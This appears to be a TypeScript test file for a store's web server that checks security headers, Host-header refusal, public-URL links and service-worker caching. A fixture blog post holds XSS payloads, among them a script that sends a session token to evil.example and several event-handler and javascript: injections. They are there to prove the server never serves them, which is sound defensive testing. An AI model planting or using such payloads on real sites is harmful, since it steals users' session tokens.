import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import BetterSqlite3 from 'better-sqlite3';

import { ORIGIN, type Reply, startWorker } from '@/testing/worker_scope';

import {
  delivery,
  registerCustomer,
  request,
  startTestStore,
  type TestStore,
} from '../testing/harness';
import { finishWebBuild } from '../web_build';

let t: TestStore;
let webDir: string;

const HOSTILE_POST = `<h2>Styling tips</h2>
<p onclick="steal()">Layer <strong>up</strong> <a href="javascript:steal()">here</a> or <a href="https://talvo.example/x">there</a>.</p>
<script>fetch('https://evil.example/?t=' + sessionStorage.getItem('tv_token'))</script>
<img src="x" onerror="steal()"><iframe src="https://evil.example"></iframe>
<style>body { display: none }</style><form action="https://evil.example"><input name="q"></form>`;

beforeAll(async () => {
  webDir = fs.mkdtempSync(path.join(os.tmpdir(), 'talvo-web-'));
  // The title marks this page, so a test can tell that the app answered and not some other page.
  fs.writeFileSync(path.join(webDir, 'index.html'), '<!doctype html><title>Talvo app</title>');
  t = await startTestStore({ webDir });
  // The post goes straight into the database file, past the API, so its HTML is stored exactly as
  // written. The store has to be started first, since that creates the table.
  const db = new BetterSqlite3(t.dbPath);
  db.prepare(
    `INSERT INTO blog_posts (title, slug, content, author, published_at)
     VALUES ('Tips', 'hostile-tips', ?, 'Guest', '2025-11-01 10:00:00')`,
  ).run(HOSTILE_POST);
  db.close();
});
afterAll(async () => {
  // The store serves pages from webDir, so it is closed before the folder is removed.
  await t.close();
  fs.rmSync(webDir, { recursive: true, force: true });
});

/**
 * Splits a policy into directive names and values: "default-src 'none'; img-src 'self' data:"
 * gives default-src → 'none' and img-src → 'self' data:. A missing header becomes the text
 * "undefined", which holds no real directive, so a get() compared with an expected value fails
 * instead of throwing.
 */
function directives(policy: string | string[] | undefined): Map<string, string> {
  return new Map(
    String(policy)
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .map(([name, ...values]) => [name, values.join(' ')]),
  );
}

describe('the website pages', () => {
  it("never put a post's HTML on the app's origin: a post's address answers with the app", async () => {
    const reply = await request(t.url, '/blog/hostile-tips');
    expect(reply.status).toBe(200);
    expect(reply.text).toMatch(/^<!doctype html><title>Tips · Talvo<\/title>/);
    for (const part of ['Styling tips', 'steal()', '<script>fetch', 'evil.example']) {
      expect(reply.text).not.toContain(part);
    }
  });

  it.each(['/privacy', '/terms', '/shipping', '/refund'])(
    'send %s with a policy that runs no script and no framing',
    async (address) => {
      const reply = await request(t.url, address);
      const policy = directives(reply.headers['content-security-policy']);
      expect(policy.get('default-src')).toBe("'none'");
      expect(policy.has('script-src')).toBe(false);
      expect(policy.get('frame-ancestors')).toBe("'none'");
      expect(reply.headers['x-frame-options']).toBe('DENY');
      expect(reply.headers['referrer-policy']).toBe('no-referrer');
    },
  );
});

describe("the app's page", () => {
  it.each([
    '/',
    '/index.html',
    '/orders/TV-1',
    '/account/settings',
    '/product/10',
    '/product/999',
    '/blog/hostile-tips',
  ])('at %s lets only its own scripts run, and reach any store', async (address) => {
    const reply = await request(t.url, address);
    // The build's page; a product's and a post's carry a title of their own.
    expect(reply.text).toMatch(/^<!doctype html><title>[^<]+<\/title>/);
    const policy = directives(reply.headers['content-security-policy']);
    expect(policy.get('script-src')).toBe("'self'");
    expect(policy.get('style-src')).toBe("'self' 'unsafe-inline'");
    expect(policy.get('img-src')).toBe("'self' data: blob:");
    expect(policy.get('connect-src')).toBe("'self' http: https:");
    expect(policy.get('frame-ancestors')).toBe("'none'");
    expect(reply.headers['x-frame-options']).toBe('DENY');
    expect(reply.headers['referrer-policy']).toBe('no-referrer');
  });

  it('may send an idempotency key from another origin on this computer', async () => {
    // A browser asks this before a cross-origin POST with such headers, and sends the POST only if
    // the reply allows them.
    const preflight = await request(t.url, '/api/checkout.php', {
      method: 'OPTIONS',
      headers: {
        Origin: 'http://localhost:8081',
        'Access-Control-Request-Method': 'POST',
        'Access-Control-Request-Headers': 'authorization, content-type, idempotency-key',
      },
    });
    expect(preflight.status).toBe(204);
    // The comparison minds case: the reply must spell the name this way although the request had
    // it in lower case.
    expect(String(preflight.headers['access-control-allow-headers'])).toContain('Idempotency-Key');
  });
});

describe("the store's address", () => {
  it.each([
    ['/api/home.php', { ok: false, error: 'This store does not answer to this address.' }],
    ['/', null],
    ['/media/hero.svg', null],
  ])('refuses %s asked for by a name that is not its own', async (address, json) => {
    // The connection still goes to t.url and only the Host header changes, so no name is looked
    // up. The second host has the right port, which must not be enough to be let in.
    for (const host of ['evil.example', `evil.example:${new URL(t.url).port}`, '10.9.8.7']) {
      const reply = await request(t.url, address, { headers: { Host: host } });
      expect(reply.status).toBe(421);
      // Only the API path explains the refusal in JSON; for the page and the picture the parsed
      // body is null.
      expect(reply.json).toEqual(json);
    }
  });

  it('answers to its loopback names', async () => {
    const port = new URL(t.url).port;
    for (const host of [`localhost:${port}`, `127.0.0.1:${port}`, `[::1]:${port}`]) {
      const reply = await request(t.url, '/api/categories.php?type=regular', {
        headers: { Host: host },
      });
      expect(reply.json!.ok).toBe(true);
      // Picture links repeat the host the request used, so a client that came by localhost is not
      // sent to 127.0.0.1.
      expect(reply.json!.data.categories[0].image.startsWith(`http://${host}/media/`)).toBe(true);
    }
  });

  it("puts the public address, not the request's, into e-mails and links", async () => {
    // A separate store, because the public address is given at start-up and the shared one has
    // none.
    const shop = await startTestStore({ publicUrl: 'https://shop.example' });
    try {
      const { token } = await registerCustomer(shop.url);
      const reply = await request(shop.url, '/api/checkout.php', {
        token,
        body: { ...delivery(), items: [{ product_id: 10, qty: 1 }] },
        headers: { Host: 'shop.example' },
      });
      expect(reply.json!.ok).toBe(true);
      // The newest mail is the one this checkout sent; its link must carry the public address.
      expect(shop.mailer.sent.at(-1)!.text).toContain(
        'Track it any time at https://shop.example/ ',
      );
      const home = await request(shop.url, '/api/home.php', { headers: { Host: 'shop.example' } });
      expect(home.json!.data.hero.image).toBe('https://shop.example/media/hero.svg');
      // With no Host override the request uses the loopback address, which stays valid and gets
      // links to itself.
      const local = await request(shop.url, '/api/home.php');
      expect(local.json!.data.hero.image).toBe(`${shop.url}/media/hero.svg`);
      // Having a public name does not open the store to other names.
      const other = await request(shop.url, '/api/home.php', { headers: { Host: 'evil.example' } });
      expect(other.status).toBe(421);
    } finally {
      await shop.close();
    }
  });
});

describe("the app files worker and the store's page", () => {
  const SCRIPT = '/_expo/static/js/web/index-0a1b.js';
  const PAGE = `<!DOCTYPE html>
<html lang="en">
  <head>
    <meta charset="utf-8" />
    <title>Talvo app</title>
  </head>
  <body>
    <div id="root"></div>
    <script src="${SCRIPT}" defer></script>
  </body>
</html>`;
  let built: TestStore;
  let notBuilt: TestStore;
  let buildDir: string;
  let build: string;

  beforeAll(async () => {
    buildDir = fs.mkdtempSync(path.join(os.tmpdir(), 'talvo-web-'));
    fs.mkdirSync(path.join(buildDir, path.dirname(SCRIPT)), { recursive: true });
    fs.writeFileSync(path.join(buildDir, SCRIPT), 'var start=1;');
    fs.writeFileSync(path.join(buildDir, 'index.html'), PAGE);
    build = finishWebBuild(buildDir);
    built = await startTestStore({ webDir: buildDir });
    notBuilt = await startTestStore();
  });
  afterAll(async () => {
    await built.close();
    await notBuilt.close();
    fs.rmSync(buildDir, { recursive: true, force: true });
  });

  /** The network in front of the worker: every request goes to `store`, as the browser sends it. */
  const networkTo =
    (store: TestStore) =>
    async (url: string): Promise<Reply> => {
      const { pathname, search } = new URL(url);
      const reply = await request(store.url, pathname + search, { headers: { Accept: '*/*' } });
      const headers = Object.fromEntries(
        Object.entries(reply.headers).map(([name, value]) => [name, String(value)]),
      );
      return { ok: reply.status >= 200 && reply.status < 300, headers, body: reply.text };
    };

  /** The worker as this build's app registers it: its script, two of its pages and its id. */
  const address = () =>
    `${ORIGIN}/app_files_worker.js?${new URLSearchParams([
      ['keep', SCRIPT],
      ['page', '/shop'],
      ['page', '/cart'],
      ['build', build],
    ])}`;

  it('keeps the built page as the store sends it, and opens the next start on it', async () => {
    const worker = startWorker([], { address: address(), network: networkTo(built) });
    await worker.installed();
    const served = (await request(built.url, '/')).text;
    expect(served).toContain(`<meta name="talvo-build" content="${build}" />`);
    expect(worker.cache.get(`${ORIGIN}/`)).toBe(served);
    expect(await worker.answer(`${ORIGIN}/cart`, 'GET', 'navigate')).toBe(served);
  });

  it('keeps nothing of a store that has no build, and opens no later start on it', async () => {
    const worker = startWorker([], { address: address(), network: networkTo(notBuilt) });
    await worker.installed();
    expect(worker.cache.get(`${ORIGIN}/`)).toBeUndefined();
    expect(await worker.answer(`${ORIGIN}/cart`, 'GET', 'navigate')).toContain(
      'The web app has not been built yet',
    );
  });
});
